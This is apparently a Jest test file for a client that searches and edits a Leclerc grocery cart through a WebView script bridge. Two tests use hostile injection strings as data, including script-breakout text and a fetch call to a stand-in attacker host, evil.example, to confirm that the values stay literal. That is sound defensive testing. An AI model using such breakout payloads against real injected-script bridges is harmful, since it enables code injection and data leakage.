import { createBridgeCore } from "./bridgeCore";
import { actionCode, createLeclercClient } from "./client";
import { LeclercSessionError } from "./errors";
import { fetchScript } from "./scripts";
import type { DriveSession } from "./session";
import { createFakePage, type PageMessage } from "./testing/fakePage";
import { createFakeSite, product, STORE_BASE, STORE_HOST, summaryEvent } from "./testing/fakeSite";

const SESSION: DriveSession = {
  host: STORE_HOST,
  noPL: "012345",
  noPR: "678",
  name: "Anglet",
  connectedAt: "2026-12-26T20:00:00.000Z",
};
const TOKEN = "feedfacecafebeef";

// The client over a real bridge core whose page runs the real request script against the fake site.
async function setup() {
  const site = createFakeSite();
  const messages: PageMessage[] = [];
  const core = createBridgeCore({
    now: () => Date.now(),
    random: () => 0,
    token: TOKEN,
    setTimeout: (run, ms) => setTimeout(run, ms),
    clearTimeout: (timer) => clearTimeout(timer),
  });
  const page = createFakePage(site, (message) => {
    messages.push(message);
    core.onMessage(message.data, message.url);
  });
  core.attachPage({ injectJavaScript: (script) => void page.run(script) });
  core.setSession(SESSION);
  page.load(`${STORE_BASE}/recherche.aspx?TexteRecherche=zzzznomatchzzz`);
  core.onLoadEnd(page.url);
  await jest.advanceTimersByTimeAsync(0);
  expect(core.getStatus()).toBe("ready");
  const client = createLeclercClient(core.send, SESSION);
  // Each call waits out the spacing of the queue.
  const run = async <T>(call: Promise<T>) => {
    const settled = call.then(
      (value) => ({ value }),
      (error: Error) => ({ error }),
    );
    await jest.advanceTimersByTimeAsync(2_000);
    return settled;
  };
  return { site, core, page, client, messages, run };
}

beforeEach(() => jest.useFakeTimers({ now: 1_000_000 }));
afterEach(() => jest.useRealTimers());

describe("search", () => {
  it("gets the search page with the text encoded, the cookies included, and parses it", async () => {
    const { site, page, client, run, core } = await setup();
    site.results("crème & sucre?", [product(1), product(2)]);
    const found = await run(client.search("crème & sucre?"));
    expect(found).toEqual({
      value: [expect.objectContaining({ id: "1" }), expect.objectContaining({ id: "2" })],
    });
    expect(page.fetches).toEqual([
      {
        method: "GET",
        url: `${STORE_BASE}/recherche.aspx?TexteRecherche=cr%C3%A8me%20%26%20sucre%3F`,
        headers: { Accept: "text/html" },
        body: undefined,
        credentials: "include",
      },
    ]);
    core.end();
  });

  it.each([
    [{ status: 302, body: "" }, "blocked"],
    [{ status: 404, body: "" }, "blocked"],
    [{ status: 200, body: "<html>Votre session a expiré</html>" }, "expired"],
    [{ status: 200, body: "<html>captcha</html>" }, "blocked"],
  ])("a reply %j fails as %s", async (reply, reason) => {
    const { site, client, run, core } = await setup();
    site.queue(reply);
    const result = await run(client.search("lait"));
    expect(result).toEqual({ error: expect.any(LeclercSessionError) });
    expect((result as { error: LeclercSessionError }).error.reason).toBe(reason);
    core.end();
  });

  it("a search text with lone surrogates is searched with them replaced", async () => {
    const { page, client, run, core } = await setup();
    expect(await run(client.search("lait\ud800 \udc00"))).toEqual({ value: [] });
    expect(page.fetches[0].url).toBe(`${STORE_BASE}/recherche.aspx?TexteRecherche=lait%EF%BF%BD%20%EF%BF%BD`);
    core.end();
  });

  it("hostile search texts stay data: the page sees exactly one request and one answer", async () => {
    const { page, client, run, messages, core } = await setup();
    messages.length = 0;
    const hostile = `"); window.ReactNativeWebView.postMessage("{}"); ("\u2028</script>\\`;
    await run(client.search(hostile));
    expect(page.fetches).toHaveLength(1);
    expect(decodeURIComponent(page.fetches[0].url.split("TexteRecherche=")[1])).toBe(hostile);
    expect(messages).toHaveLength(1);
    core.end();
  });
});

describe("getCart", () => {
  it("reads the cart from the no-match search page", async () => {
    const { site, page, client, run, core } = await setup();
    site.cart = [product(7, { iQuantitePanier: 2, rTotalAPayer: 3 })];
    site.total = "3,00 €";
    const cart = await run(client.getCart());
    expect(cart).toEqual({
      value: { items: [expect.objectContaining({ quantity: 2, lineTotal: 3 })], itemCount: 2, total: 3 },
    });
    expect(page.fetches[0].url).toBe(`${STORE_BASE}/recherche.aspx?TexteRecherche=zzzznomatchzzz`);
    core.end();
  });
});

describe("setQuantity", () => {
  it.each([
    [0, 1, 1],
    [2, 3, 1],
    [2, 2, 1],
    [3, 2, 2],
    [1, 0, 2],
    [1, -1, 2],
  ])("from %d to %d the action code is %d", (current, quantity, code) => {
    expect(actionCode(quantity, current)).toBe(code);
  });

  it("posts the cart form exactly", async () => {
    const { site, page, client, run, core } = await setup();
    site.queue({
      status: 200,
      body: JSON.stringify([summaryEvent({ rTotalAPayer: 4.5, iQuantitePanier: 3 })]),
    });
    const update = await run(client.setQuantity("4242", 3, 2));
    expect(update).toEqual({ value: { items: [], itemCount: 3, total: 4.5, hasSummary: true } });
    const [request] = page.fetches;
    expect(request.method).toBe("POST");
    expect(request.url).toBe(`${STORE_BASE}/panier.aspx?op=1`);
    expect(Object.entries(request.headers)).toEqual([
      ["Content-Type", "application/x-www-form-urlencoded; charset=UTF-8"],
      ["X-Requested-With", "XMLHttpRequest"],
      ["Accept", "application/json, text/javascript, */*; q=0.01"],
    ]);
    expect(request.credentials).toBe("include");
    expect(request.body).toBe(
      "d=" +
        encodeURIComponent(
          '{"eTypeAction":1,"iIdProduit":"4242","iQuantite":3,"sNoPointLivraison":"012345"}',
        ),
    );
    expect(request.body).toBe(
      "d=%7B%22eTypeAction%22%3A1%2C%22iIdProduit%22%3A%224242%22%2C%22iQuantite%22%3A3%2C%22sNoPointLivraison%22%3A%22012345%22%7D",
    );
    core.end();
  });

  it.each([
    [1, 2, '{"eTypeAction":2,"iIdProduit":"1","iQuantite":1,"sNoPointLivraison":"012345"}'],
    [-2, 1, '{"eTypeAction":2,"iIdProduit":"1","iQuantite":0,"sNoPointLivraison":"012345"}'],
  ])("quantity %d from %d sends %s", async (quantity, current, form) => {
    const { page, client, run, core } = await setup();
    await run(client.setQuantity("1", quantity, current));
    expect(decodeURIComponent(page.fetches[0].body!.slice(2))).toBe(form);
    core.end();
  });

  it.each([
    [{ status: 500, body: "[]" }, "blocked"],
    [{ status: 200, body: "<html>Connexion</html>" }, "blocked"],
  ])("a reply %j fails as %s", async (reply, reason) => {
    const { site, client, run, core } = await setup();
    site.queue(reply);
    const result = (await run(client.setQuantity("1", 1, 0))) as { error: LeclercSessionError };
    expect(result.error).toBeInstanceOf(LeclercSessionError);
    expect(result.error.reason).toBe(reason);
    core.end();
  });
});

describe("request script", () => {
  it("writes every outside value as a literal", async () => {
    const site = createFakeSite();
    const posted: PageMessage[] = [];
    const page = createFakePage(site, (message) => posted.push(message));
    page.load(STORE_BASE);
    const hostile = `'"}); fetch("https://evil.example/"); ({"\u2029`;
    const script = fetchScript(hostile, `1"); fetch("https://evil.example/x`, {
      method: "POST",
      url: `${STORE_BASE}/panier.aspx?op=1&x=${hostile}`,
      headers: { [`X-${hostile}`]: hostile },
      body: hostile,
    });
    expect(page.run(script)).toBe(true);
    await jest.advanceTimersByTimeAsync(0);
    expect(page.fetches).toEqual([
      {
        method: "POST",
        url: `${STORE_BASE}/panier.aspx?op=1&x=${hostile}`,
        headers: { [`X-${hostile}`]: hostile },
        body: hostile,
        credentials: "include",
      },
    ]);
    expect(posted).toHaveLength(1);
    expect(JSON.parse(posted[0].data)).toMatchObject({
      type: "response",
      id: `1"); fetch("https://evil.example/x`,
      token: hostile,
      status: 200,
    });
  });

  it("a failed fetch posts its error text", async () => {
    const site = createFakeSite().queue(new TypeError("Failed to fetch"));
    const posted: PageMessage[] = [];
    const page = createFakePage(site, (message) => posted.push(message));
    page.load(STORE_BASE);
    page.run(fetchScript("t", "9", { method: "GET", url: STORE_BASE }));
    await jest.advanceTimersByTimeAsync(0);
    expect(JSON.parse(posted[0].data)).toEqual({
      error: "TypeError: Failed to fetch",
      type: "response",
      id: "9",
      token: "t",
    });
  });
});
